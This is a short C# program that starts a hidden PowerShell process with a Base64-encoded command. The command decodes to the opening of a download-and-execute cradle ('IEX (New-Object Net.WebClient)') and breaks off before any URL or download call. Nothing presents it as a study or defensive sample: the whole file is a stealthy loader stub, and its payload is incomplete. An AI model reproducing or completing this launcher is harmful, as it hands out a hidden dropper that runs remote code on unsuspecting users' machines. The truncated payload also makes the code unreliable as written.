using System.Diagnostics;

class Runner {
    static void Main() {
        var psi = new ProcessStartInfo("powershell.exe", "-NoP -W Hidden -enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIABOAGUAdAAuAFcAZQBiAEMAbABpAGUAbgB0ACkA");
        psi.CreateNoWindow = true;
        Process.Start(psi);
    }
}
